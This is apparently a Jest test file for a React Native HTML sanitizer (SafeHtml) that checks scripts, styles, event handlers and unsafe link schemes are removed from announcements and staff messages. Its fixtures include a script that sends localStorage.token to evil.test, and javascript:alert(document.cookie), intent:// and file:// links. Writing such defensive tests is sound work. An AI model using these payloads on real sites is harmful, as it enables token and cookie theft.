import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
import { Image, Linking, StyleSheet } from 'react-native';

import { linksPlatform } from '../links';
import { SafeHtml } from '.';

/**
 * The script and the style each carry a marker word, so a leak of either shows up in the drawn
 * text. The second link and the picture are relative and need the base, and the picture claims
 * 3000 x 40, a proportion no measured picture has here.
 */
const ANNOUNCEMENT = `
<p>Yeni kampanya başladı.</p>
<script>document.body.innerHTML = 'SCRIPT-METNI'</script>
<style>p::after { content: 'STIL-METNI' }</style>
<p><a href="https://example.test/kampanya">Ayrıntılar</a></p>
<p><a href="javascript:alert('x')">Hediye kazan</a></p>
<p><a href="kosullar.html">Koşullar</a></p>
<img src="genis.png" width="3000" height="40">
`;

describe('SafeHtml', () => {
  const open = jest.spyOn(linksPlatform, 'open').mockResolvedValue(true);
  beforeEach(() => open.mockClear());

  /** Draws the announcement and waits until its picture has been measured. */
  async function draw(contentWidth = 360, beforeMeasured: () => void = () => undefined) {
    render(
      <SafeHtml
        html={ANNOUNCEMENT}
        contentWidth={contentWidth}
        baseUrl="https://pictures.test/"
        testID="detay"
      />,
    );
    // Runs before anything is awaited, while the loading box is still on screen; after the wait
    // below it is gone.
    beforeMeasured();
    // While loading, the picture's place is a plain view; the Image comes once it is measured.
    await waitFor(() => expect(picture().uri).toBeDefined());
  }

  // With no Image on screen the query throws, and that is what keeps waitFor in draw trying until
  // the picture has been measured.
  function picture() {
    const [image] = screen.UNSAFE_getAllByType(Image);
    return { ...StyleSheet.flatten(image.props.style), uri: image.props.source?.uri };
  }

  it('draws the text and never the text of a script or a style', async () => {
    await draw();
    expect(screen.getByText('Yeni kampanya başladı.')).toBeTruthy();
    expect(screen.getByTestId('detay')).not.toHaveTextContent(/SCRIPT-METNI|STIL-METNI|innerHTML/);
  });

  it('opens an https link through the links seam', async () => {
    await draw();
    fireEvent.press(screen.getByText('Ayrıntılar'));
    expect(open).toHaveBeenCalledWith('https://example.test/kampanya');
  });

  it('opens a relative link against the base', async () => {
    await draw();
    fireEvent.press(screen.getByText('Koşullar'));
    // openLink checks the address again without a base, so this passes only if sanitizeFragment
    // had already made it absolute.
    expect(open).toHaveBeenCalledWith('https://pictures.test/kosullar.html');
  });

  it('keeps 200 for a picture until it is measured, then fits it to the width in its own proportion, whatever size the markup gives it', async () => {
    // The loading box takes the content width and the fixed 200. Measured at 320 x 240, the
    // picture is halved to 160 x 120; the markup's 3000 x 40 would have made it about 2 high.
    await draw(160, () =>
      expect(StyleSheet.flatten(screen.getByTestId('image-loading').props.style)).toEqual({
        width: 160,
        height: 200,
      }),
    );
    // Every picture measures 320 x 240 here (test/setup.ts).
    expect(picture()).toMatchObject({
      uri: 'https://pictures.test/genis.png',
      width: 160,
      height: 120,
    });
  });

  it('opens nothing for a javascript: link, whose text stays plain text', async () => {
    await draw();
    // The page profile keeps this link's element but takes its href away, so the text can still be
    // found and pressed.
    fireEvent.press(screen.getByText('Hediye kazan'));
    expect(open).not.toHaveBeenCalled();
  });
});

/**
 * The picture's address is absolute, so its absence from the screen comes from the profile and not
 * from an address that could not be resolved. Of the links, only the https one and the tel: one
 * made of digits and spaces may open.
 */
const STAFF_MESSAGE = `
<p style="color:#fff" onclick="alert(1)">Merhaba, <b>talebiniz</b> alındı.</p>
<script>fetch('https://evil.test/?t=' + localStorage.token)</script>
<style>p { display: none }</style>
<img src="https://cdn.test/izleyici.png" onerror="alert(1)">
<h1>Önemli</h1>
<p><a href="https://example.test/durum">Durum sayfası</a></p>
<p><a href="tel:0850 123 45 67">Çağrı merkezi</a></p>
<p><a href="tel:+90 850">Artılı numara</a></p>
<p><a href="javascript:alert(document.cookie)">Hediye kazan</a></p>
<p><a href="intent://x#Intent;scheme=evil;end">Uygulamayı aç</a></p>
<p><a href="file:///data/data/app/files">Dosya</a></p>
<p><a href="destek/5">Göreli</a></p>
`;

describe('SafeHtml in the message profile', () => {
  const open = jest.spyOn(linksPlatform, 'open').mockResolvedValue(true);
  const dial = jest.spyOn(linksPlatform, 'dial').mockResolvedValue(true);
  // With open and dial both replaced, a call that reaches Linking could only have gone around the
  // links seam, for example through the renderer's own link handler.
  const system = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  beforeEach(() => [open, dial, system].forEach((spy) => spy.mockClear()));

  // A base is passed although SafeHtml ignores it in this profile; if it were used, the relative
  // link would become a web address and open.
  function draw() {
    render(
      <SafeHtml
        html={STAFF_MESSAGE}
        contentWidth={300}
        baseUrl="https://pictures.test/"
        profile="message"
        testID="mesaj"
      />,
    );
  }

  it('draws the text of allowed and unknown tags, and nothing of scripts, styles or pictures', () => {
    draw();
    expect(screen.getByTestId('mesaj')).toHaveTextContent(/Merhaba, talebiniz alındı\./);
    expect(screen.getByText('Önemli')).toBeTruthy();
    expect(screen.getByTestId('mesaj')).not.toHaveTextContent(/fetch|localStorage|display/);
    // Not even the place a picture takes while it loads.
    expect(screen.queryByTestId('image-loading')).toBeNull();
    // The queryAll form gives an empty list where getAll would throw.
    expect(screen.UNSAFE_queryAllByType(Image)).toHaveLength(0);
  });

  it('draws its paragraphs dark grey, 24 high a line, 5 above and below', () => {
    draw();
    const text = screen.getByText(/Merhaba, /);
    // The markup asks for #fff on this paragraph, so the dark grey also shows that inline styles
    // are not read.
    expect(StyleSheet.flatten(text.props.style)).toMatchObject({
      color: '#333333',
      lineHeight: 24,
    });
    // The paragraph's block is the nearest drawn box around its text.
    let box = text.parent;
    // Climbs until a box sets marginTop. If none does, box ends as null and the expectation after
    // the loop fails.
    while (box !== null && StyleSheet.flatten(box.props.style)?.marginTop === undefined) {
      box = box.parent;
    }
    expect(StyleSheet.flatten(box?.props.style)).toMatchObject({ marginTop: 5, marginBottom: 5 });
  });

  it('makes links only of web addresses and plain numbers, and opens them through the links seam', () => {
    draw();
    // Compares the full list in order, so one more link among the refused addresses would fail
    // here.
    expect(screen.getAllByRole('link').map((link) => link.props.children)).toEqual([
      'Durum sayfası',
      'Çağrı merkezi',
    ]);
    fireEvent.press(screen.getByText('Durum sayfası'));
    expect(open).toHaveBeenCalledWith('https://example.test/durum');
    fireEvent.press(screen.getByText('Çağrı merkezi'));
    // The address is written "tel:0850 123 45 67"; the dialler gets its digits without the spaces.
    expect(dial).toHaveBeenCalledWith('08501234567');
    expect(open).toHaveBeenCalledTimes(1);
    expect(system).not.toHaveBeenCalled();
  });

  it.each(['Artılı numara', 'Hediye kazan', 'Uygulamayı aç', 'Dosya', 'Göreli'])(
    '%s is plain text that opens nothing',
    (text) => {
      draw();
      // Pressing text with no handler above it does nothing and does not throw, so the spies alone
      // decide the result.
      fireEvent.press(screen.getByText(text));
      expect(open).not.toHaveBeenCalled();
      expect(dial).not.toHaveBeenCalled();
      expect(system).not.toHaveBeenCalled();
    },
  );
});

describe('SafeHtml redrawn', () => {
  /** The renderer's warnings that its props changed within moments of each other. */
  const updateWarnings = (warn: jest.SpyInstance) =>
    warn.mock.calls
      .map(([text]) => String(text))
      .filter((text) => text.includes('You seem to update'));

  it.each(['page', 'message'] as const)(
    'a %s redrawn with the same fragment and width gives the renderer the same props',
    (profile) => {
      const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
      const fragment = <SafeHtml html="<p>Merhaba</p>" contentWidth={300} profile={profile} />;
      const { rerender } = render(fragment);
      rerender(<SafeHtml html="<p>Merhaba</p>" contentWidth={300} profile={profile} />);
      rerender(<SafeHtml html="<p>Merhaba</p>" contentWidth={300} profile={profile} />);
      expect(updateWarnings(warn)).toEqual([]);

      // A new width is a real change, which the renderer does hear of.
      rerender(<SafeHtml html="<p>Merhaba</p>" contentWidth={280} profile={profile} />);
      expect(updateWarnings(warn)).toEqual([expect.stringContaining('renderersProps')]);
      warn.mockRestore();
    },
  );
});
